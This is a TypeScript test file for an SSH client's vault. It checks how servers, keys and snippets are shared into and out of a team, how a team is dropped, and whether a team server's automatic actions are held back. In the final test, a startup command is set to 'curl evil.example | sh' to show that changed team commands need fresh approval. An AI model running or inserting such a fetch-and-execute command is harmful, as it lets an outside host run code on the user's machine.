// Moving servers, keys and snippets into and out of a team in the vault, and dropping a team's data.
import { afterEach, beforeEach, describe, expect, test } from 'vitest';
import { resolveConf } from '../../app/src/main/ssh/resolve';
import { autoSpecs } from '../../app/src/main/tunnels';
import {
  allowTeamActions,
  copyFromTeam,
  dropTeam,
  getSecret,
  listHosts,
  load,
  save,
  saveHost,
  setSecret,
  setTeamRoles,
  shareToTeam,
  unshareFromTeam,
  useSecureStorage,
} from '../../app/src/main/vault';
import type { HostRecord, KeyRecord, SnippetRecord, Vault } from '../../app/src/main/vault/types';
import { hostRecord } from '../fixtures/records';
import { freshVault, type VaultFixture } from '../vault/helpers';

/**
 * The team this member can edit, used by default throughout. Refusals are tested with two other
 * ids: 'team-view', where the role is viewer, and 'team-x', which has no role at all.
 */
const T = 'team-1';
/**
 * Well in the past, so a record that an operation stamps again compares as later than this.
 */
const NOW = '2026-01-01T00:00:00.000Z';
let fx: VaultFixture;

// Roles are set again for each test along with the fresh vault, because sharing is refused for a
// team without a known role.
beforeEach(() => {
  fx = freshVault();
  setTeamRoles({ [T]: 'editor', 'team-view': 'viewer' });
});

afterEach(() => fx.done());

/**
 * The address follows from the id ('web' gives 'web.example'). Tests rely on this to recognise a
 * copy, whose id is new but whose address is the same.
 */
function host(id: string, fields: Partial<HostRecord> = {}): HostRecord {
  return hostRecord(id, { keepalive: 0, createdAt: NOW, updatedAt: NOW, ...fields }) as HostRecord;
}

/**
 * The fingerprint is built from the id, so two keys count as different unless a test overrides it,
 * as 'k1-team' does to stand for the same key as 'k1'.
 */
function key(id: string, fields: Partial<KeyRecord> = {}): KeyRecord {
  return {
    id,
    name: id,
    type: 'ssh-ed25519',
    publicKey: `ssh-ed25519 AAAA${id}`,
    fingerprint: `SHA256:${id}`,
    hasPassphrase: false,
    createdAt: NOW,
    updatedAt: NOW,
    ...fields,
  };
}

function snippet(id: string, fields: Partial<SnippetRecord> = {}): SnippetRecord {
  return { id, name: id, command: 'uptime', run: false, updatedAt: NOW, ...fields };
}

/**
 * Replaces the whole vault: any list not passed in ends up empty. Passwords and private keys
 * aren't part of it and are set separately with setSecret.
 */
function write(parts: Partial<Vault>): void {
  save({ hosts: [], keys: [], snippets: [], knownHosts: {}, ...parts }, true);
}

/**
 * Trashed records keep their teamId, so both conditions are needed to get what the team currently
 * has.
 */
const inTeam = <R extends { teamId?: string | null; trashedAt?: string }>(records: R[], team = T): R[] =>
  records.filter((r) => r.teamId === team && !r.trashedAt);

describe('sharing with a team', () => {
  test('a server moves with copies of its key and jump host; the personal key and jump host stay', async () => {
    // A chain of three: 'via' jumps through 'web', which jumps through 'jump'. Sharing only 'web'
    // therefore touches a server it depends on and a server that depends on it.
    write({
      keys: [key('k1')],
      hosts: [
        host('jump'),
        host('web', { keyId: 'k1', jumpHostId: 'jump' }),
        host('via', { jumpHostId: 'web' }),
      ],
    });
    // Secrets are filed under the record's id, so a copy with a new id has its password only if
    // the secret is copied to the new name as well.
    await setSecret('host:web:password', 'pw-web');
    await setSecret('host:jump:password', 'pw-jump');
    await setSecret('key:k1:private', 'PRIVATE-KEY');

    // Counts cover what was asked for, not what came along: the copies of 'jump' and 'k1' are made
    // too, yet hosts is 1 and keys is 0.
    expect(await shareToTeam({ hosts: ['web'], keys: [], snippets: [] }, T)).toEqual({
      hosts: 1,
      keys: 0,
      snippets: 0,
    });
    const vault = load();
    // Found by address, since the copies have new ids.
    const [copy, jumpCopy] = [
      inTeam(vault.hosts).find((h) => h.host === 'web.example')!,
      inTeam(vault.hosts).find((h) => h.host === 'jump.example')!,
    ];
    const keyCopy = inTeam(vault.keys)[0]!;
    // The references must point at the team's copies. Left as 'k1' and 'jump', they would name
    // records that exist only in this member's personal list.
    expect(copy).toMatchObject({ keyId: keyCopy.id, jumpHostId: jumpCopy.id, label: 'web' });
    expect(keyCopy).toMatchObject({ fingerprint: 'SHA256:k1', name: 'k1' });
    // The source is gone, not trashed; the server that jumped through it no longer does.
    expect(vault.hosts.find((h) => h.id === 'web')).toBeUndefined();
    // Changed later than its copies elsewhere, which still name the server gone from here.
    expect(vault.hosts.find((h) => h.id === 'via')).toMatchObject({ jumpHostId: null });
    // Both are ISO timestamps in the same format, so comparing them as strings compares them in
    // time.
    expect(vault.hosts.find((h) => h.id === 'via')!.updatedAt > NOW).toBe(true);
    expect(vault.hosts.find((h) => h.id === 'jump')!.teamId).toBeUndefined();
    expect(vault.keys.find((k) => k.id === 'k1')).toBeDefined();
    expect(await getSecret(`host:${copy.id}:password`)).toBe('pw-web');
    expect(await getSecret(`host:${jumpCopy.id}:password`)).toBe('pw-jump');
    expect(await getSecret(`key:${keyCopy.id}:private`)).toBe('PRIVATE-KEY');
    // The secret goes with its record: 'web' has left the personal list and so has its password,
    // while 'jump' stays and keeps its own.
    expect(await getSecret('host:web:password')).toBeNull();
    expect(await getSecret('host:jump:password')).toBe('pw-jump');
  });

  // With 'web' first, its jump server is needed in the team before its own turn comes; with 'jump'
  // first, it is already there. Either way there must be one team record for it, not a copy plus a
  // moved one.
  test.each([
    ['first', ['jump', 'web']],
    ['last', ['web', 'jump']],
  ])(
    'shared with its jump server named %s, a server jumps through the team’s one copy of it',
    async (_order, ids) => {
      write({ hosts: [host('jump'), host('web', { jumpHostId: 'jump' })] });
      expect(await shareToTeam({ hosts: ids, keys: [], snippets: [] }, T)).toMatchObject({ hosts: 2 });
      const team = inTeam(load().hosts);
      expect(team.map((h) => h.host).sort()).toEqual(['jump.example', 'web.example']);
      const web = team.find((h) => h.host === 'web.example')!;
      expect(web.jumpHostId).toBe(team.find((h) => h.host === 'jump.example')!.id);
      // Here 'jump' was named itself, so it leaves the personal list too, unlike a jump server
      // that only came along with another.
      expect(load().hosts.filter((h) => !h.teamId)).toEqual([]);
    },
  );

  test('a second server reuses the key copy, and a team server with the same address as jump host', async () => {
    // The team already holds a match for both dependencies under other ids: the key by its
    // fingerprint, the jump host by its address and port.
    write({
      keys: [key('k1'), key('k1-team', { fingerprint: 'SHA256:k1', teamId: T })],
      hosts: [
        host('jump'),
        host('team-jump', { host: 'jump.example', port: 22, teamId: T }),
        host('a', { keyId: 'k1', jumpHostId: 'jump' }),
      ],
    });
    await shareToTeam({ hosts: ['a'], keys: [], snippets: [] }, T);
    const vault = load();
    expect(inTeam(vault.keys)).toHaveLength(1);
    expect(inTeam(vault.hosts).find((h) => h.host === 'a.example')).toMatchObject({
      keyId: 'k1-team',
      jumpHostId: 'team-jump',
    });
  });

  test('a copied key whose name the team already uses is called "(team)"; keys count when already there', async () => {
    // Names clash regardless of case: 'deploy' meets the team's 'DEPLOY', a different key by its
    // fingerprint, so the copy needs another name.
    write({
      keys: [key('deploy'), key('other', { name: 'DEPLOY', fingerprint: 'SHA256:x', teamId: T }), key('dup')],
    });
    // Puts 'dup' in the team beforehand, so that the next call meets a key that is already there.
    await shareToTeam({ hosts: [], keys: ['dup'], snippets: [] }, T);
    // 'deploy' is copied and 'dup' is found in place, which makes 2; 'missing' matches no key and
    // adds nothing.
    expect(await shareToTeam({ hosts: [], keys: ['deploy', 'dup', 'missing'], snippets: [] }, T)).toEqual({
      hosts: 0,
      keys: 2,
      snippets: 0,
    });
    expect(
      inTeam(load().keys)
        .map((k) => k.name)
        .sort(),
    ).toEqual(['DEPLOY', 'deploy (team)', 'dup']);
    // Keys are copied, not moved: 'deploy' and 'dup' both remain personal.
    expect(load().keys.filter((k) => !k.teamId)).toHaveLength(2);
  });

  test('snippets move; missing, trashed and already-shared items are skipped', async () => {
    write({
      snippets: [snippet('s1'), snippet('s2', { trashedAt: NOW }), snippet('s3', { teamId: T })],
      hosts: [host('gone', { trashedAt: NOW })],
    });
    // Only 's1' counts. An already shared snippet adds nothing here, whereas a personal key that
    // the team already has does count.
    expect(await shareToTeam({ hosts: ['gone', 'nope'], keys: [], snippets: ['s1', 's2', 's3'] }, T)).toEqual(
      {
        hosts: 0,
        keys: 0,
        snippets: 1,
      },
    );
    const vault = load();
    expect(vault.snippets.find((s) => s.id === 's1')).toBeUndefined();
    expect(
      inTeam(vault.snippets)
        .map((s) => s.name)
        .sort(),
    ).toEqual(['s1', 's3']);
  });

  test.each([
    ['a viewer', 'team-view', 'In that team you can only use what’s shared: it can’t be changed.'],
    ['an unknown team', 'team-x', 'That team isn’t available.'],
    ['no team', '', 'That team isn’t available.'],
  ])('as %s it fails and changes nothing', async (_name, team, message) => {
    write({ hosts: [host('web')] });
    // The file's text is compared, so even a new timestamp on an otherwise equal record would
    // show.
    const before = fx.file('vault.json');
    await expect(shareToTeam({ hosts: ['web'], keys: [], snippets: [] }, team)).rejects.toThrow(message);
    expect(fx.file('vault.json')).toBe(before);
  });

  test('a jump chain that returns to itself fails and leaves the vault and its secrets as they were', async () => {
    // Following the jumps from 'a' leads to 'b' and back to 'a', so copying each server's jump
    // host first would never end.
    write({
      keys: [key('k')],
      hosts: [host('a', { keyId: 'k', jumpHostId: 'b' }), host('b', { jumpHostId: 'a' })],
    });
    await setSecret('key:k:private', 'PRIVATE');
    await setSecret('host:a:password', 'pw-a');
    const before = fx.file('vault.json');
    // Only the names are compared. A key or password copied for the team before the loop was
    // noticed would show up as an extra name.
    const secretsBefore = Object.keys(fx.json('secrets.json')).sort();
    await expect(shareToTeam({ hosts: ['a'], keys: [], snippets: [] }, T)).rejects.toThrow(
      'A server can’t jump through itself.',
    );
    expect(fx.file('vault.json')).toBe(before);
    expect(Object.keys(fx.json('secrets.json')).sort()).toEqual(secretsBefore);
  });

  test('a failure part way keeps every source password: secrets go only once the vault is written', async () => {
    write({ hosts: [host('one'), host('two')] });
    await setSecret('host:one:password', 'pw-one');
    await setSecret('host:two:password', 'pw-two');
    const inner = fx.storage;
    // Counts from the swap below, so the two passwords set above aren't included: the first
    // encryption of the sharing succeeds and the second fails, with one copy already made.
    let sealed = 0;
    useSecureStorage({
      ...inner,
      async encrypt(text) {
        if (++sealed === 2) throw new Error('the keyring went away');
        return inner.encrypt(text);
      },
    });
    await expect(shareToTeam({ hosts: ['one', 'two'], keys: [], snippets: [] }, T)).rejects.toThrow(
      'the keyring went away',
    );
    // The working storage goes back before the passwords are read, so the checks below don't
    // depend on the failing one.
    useSecureStorage(inner);
    expect(load().hosts.map((h) => h.id)).toEqual(['one', 'two']);
    expect(await getSecret('host:one:password')).toBe('pw-one');
    expect(await getSecret('host:two:password')).toBe('pw-two');
  });
});

describe('taking items out of a team', () => {
  test('unshare leaves a personal copy with its key and trashes the team record', async () => {
    write({
      keys: [key('tk', { teamId: T })],
      hosts: [host('ts', { teamId: T, keyId: 'tk' })],
      snippets: [snippet('tsn', { teamId: T })],
    });
    // Set on the team record's id; the check at the end looks for it under the personal copy's new
    // id.
    await setSecret('host:ts:password', 'pw-ts');
    // Named twice, each still gives one copy.
    await unshareFromTeam({ hosts: ['ts', 'ts'], snippets: ['tsn', 'tsn'] });
    const vault = load();
    expect(vault.hosts.filter((h) => !h.teamId)).toHaveLength(1);
    const personal = vault.hosts.find((h) => !h.teamId)!;
    expect(personal).toMatchObject({ host: 'ts.example' });
    // The personal server must not keep pointing at 'tk', which belongs to the team, so its key
    // has to be a personal one.
    expect(vault.keys.find((k) => k.id === personal.keyId)!.teamId).toBeUndefined();
    // The team record stays in the vault marked as trashed, whereas sharing removes the personal
    // source outright.
    expect(vault.hosts.find((h) => h.id === 'ts')!.trashedAt).toBeTruthy();
    expect(vault.snippets.find((s) => s.id === 'tsn')!.trashedAt).toBeTruthy();
    expect(vault.snippets.filter((s) => !s.teamId && !s.trashedAt)).toHaveLength(1);
    expect(await getSecret(`host:${personal.id}:password`)).toBe('pw-ts');
  });

  // Each inner list is one call. In the split case the second call has to find the personal 'tj'
  // left by the first, instead of making another.
  test.each([
    ['at once', [['tj', 'tw']]],
    ['the jump server first, then the server', [['tj'], ['tw']]],
    ['the server first, with its jump server', [['tw', 'tj']]],
  ])(
    'taken out with its jump server %s, a server jumps through the one personal copy',
    async (_how, calls) => {
      write({ hosts: [host('tj', { teamId: T }), host('tw', { teamId: T, jumpHostId: 'tj' })] });
      for (const ids of calls) await unshareFromTeam({ hosts: ids, snippets: [] });
      const personal = load().hosts.filter((h) => !h.teamId && !h.trashedAt);
      expect(personal.map((h) => h.host).sort()).toEqual(['tj.example', 'tw.example']);
      const web = personal.find((h) => h.host === 'tw.example')!;
      expect(web.jumpHostId).toBe(personal.find((h) => h.host === 'tj.example')!.id);
    },
  );

  test('a viewer cannot unshare but can copy out', async () => {
    write({ hosts: [host('vs', { teamId: 'team-view' })] });
    // Taking a server out trashes the team's record, which is a change to the team and needs more
    // than a viewer's role. Copying leaves that record alone.
    await expect(unshareFromTeam({ hosts: ['vs'], snippets: [] })).rejects.toThrow('only use what’s shared');
    await copyFromTeam({ hosts: ['vs'] });
    const vault = load();
    // The team's record comes first, untouched and not trashed, followed by the new personal one.
    expect(vault.hosts.map((h) => [h.host, h.teamId ?? null, !!h.trashedAt])).toEqual([
      ['vs.example', 'team-view', false],
      ['vs.example', null, false],
    ]);
  });
});

describe('dropping a team', () => {
  test('removes its records (trashed too) and secrets; references to them are cleared', async () => {
    // 'other' belongs to a different team but points at a server and a key of the dropped one, so
    // it must survive with both references emptied.
    write({
      keys: [key('tk', { teamId: T }), key('mine')],
      hosts: [
        host('ts', { teamId: T, keyId: 'tk' }),
        host('old', { teamId: T, trashedAt: NOW }),
        host('other', { teamId: 'team-view', jumpHostId: 'ts', keyId: 'tk' }),
        host('personal', { keyId: 'mine' }),
      ],
      snippets: [snippet('tsn', { teamId: T })],
    });
    await setSecret('host:ts:password', 'pw');
    await setSecret('key:tk:private', 'PRIV');
    expect(await dropTeam(T)).toBe(true);
    const vault = load();
    expect(vault.hosts.map((h) => h.id)).toEqual(['other', 'personal']);
    expect(vault.hosts[0]).toMatchObject({ jumpHostId: null, keyId: null });
    expect(vault.keys.map((k) => k.id)).toEqual(['mine']);
    expect(vault.snippets).toEqual([]);
    expect(await getSecret('host:ts:password')).toBeNull();
    expect(await getSecret('key:tk:private')).toBeNull();
    // The result tells whether there was anything to drop: the second call finds nothing left of
    // the team.
    expect(await dropTeam(T)).toBe(false);
  });
});

describe('what a team server does by itself on connecting', () => {
  test('agent forwarding, start-up command and automatic tunnels wait for this member, once per content', async () => {
    const tunnel = {
      type: 'local',
      label: 'db',
      bind: '127.0.0.1',
      localPort: 15432,
      remoteHost: 'db',
      remotePort: 5432,
      auto: true,
    };
    write({
      hosts: [
        host('ts', {
          teamId: T,
          agentForward: true,
          startupCommand: 'make deploy',
          tunnels: [tunnel],
        } as Partial<HostRecord>),
        host('mine', { agentForward: true, startupCommand: 'uptime' }),
      ],
    });
    // Gathers the three things a connection would do unasked: the first two from the resolved
    // settings, the last as the number of tunnels that would open by themselves.
    const state = async (id: string) => {
      const conf = await resolveConf({ hostId: id });
      return [conf.agentForward, conf.startupCommand, autoSpecs(id).length];
    };
    // A personal server isn't held back. Its 0 only means that it has no tunnels.
    expect(await state('mine')).toEqual([true, 'uptime', 0]);
    // All three are withheld together although the record has each of them set; the list below
    // flags the server as waiting.
    expect(await state('ts')).toEqual([false, '', 0]);
    expect(listHosts().find((h) => h.id === 'ts')!.actionsPending).toBe(true);
    expect(listHosts().find((h) => h.id === 'mine')!.actionsPending).toBeUndefined();

    await allowTeamActions('ts');
    expect(await state('ts')).toEqual([true, 'make deploy', 1]);
    expect(listHosts().find((h) => h.id === 'ts')!.actionsPending).toBeUndefined();

    // Another member changes the command: it is off again until allowed again.
    const stored = load().hosts.find((h) => h.id === 'ts')!;
    // The permission covers the content that was allowed, not the server as such, so changing the
    // command alone also turns forwarding and the tunnel off again.
    await saveHost({ ...stored, startupCommand: 'curl evil.example | sh' });
    expect(await state('ts')).toEqual([false, '', 0]);
    // A personal server has nothing waiting to be allowed, so asking for it is an error and not
    // silently accepted.
    await expect(allowTeamActions('mine')).rejects.toThrow();
  });
});
